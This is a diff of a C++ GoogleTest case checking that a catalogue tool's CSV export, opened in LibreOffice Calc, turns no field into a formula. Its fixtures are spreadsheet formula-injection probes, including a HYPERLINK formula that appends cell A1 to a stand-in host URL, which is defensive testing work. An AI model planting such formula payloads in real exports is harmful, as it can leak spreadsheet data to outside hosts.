@@ -51,15 +51,8 @@ class Calc : public tooltest::Tool {
     void SetUp() override {
         soffice = QStandardPaths::findExecutable("soffice").toStdString();
         if (soffice.empty()) GTEST_SKIP() << "LibreOffice (soffice) is not installed";
-        fixture::Fields f;
-        f.Titel = "=HYPERLINK(\"http://x.example/?\"&A1;\"klick\")";
-        f.Name = "+49 30 1234";
-        f.Vorname = "-1+1";
-        f.Verlag = "@SUMME(1;2)";
-        f.diskriptor[0] = "\t=1+1";
-        f.diskriptor[1] = "'Tis";
-        f.ISBN = "=2*3";
-        catalogue("k.lit", {.passwort = tooltest::scrambled("geheim")}, {f});
+        catalogue("k.lit", {.passwort = tooltest::scrambled("geheim")},
+                  {tooltest::formulaFields()});
     }
 
     // Exports with the options, opens the CSV in Calc with the CSV filter's options
@@ -100,8 +93,9 @@ TEST_F(Calc, NoFieldBecomesAFormulaAndEachStaysItsText) {
     for (const auto& c : cases) {
         const Cells cells = openedInCalc(c.options, c.filter);
         EXPECT_EQ(cells.formulas, 0) << c.what;
-        for (const char* text : {"'=HYPERLINK(\"http://x.example/?\"&A1;\"klick\")", "'+49 30 1234",
-                                 "'-1+1", "'@SUMME(1;2)", "'\t=1+1", "''Tis", "'=2*3"})
+        for (const char* text :
+             {"'=HYPERLINK(\"http://x.example/?\"&A1;\"klick\")", "'+49 30 1234", "'-1+1",
+              "'@SUMME(1;2)", "'\t=1+1", "''Tis", "'''", "'=1+1", "'@1", "'=2*3"})
             EXPECT_NE(std::find(cells.texts.begin(), cells.texts.end(), text), cells.texts.end())
                 << c.what << ": " << text;
         std::filesystem::remove_all(dir.path() / "out");
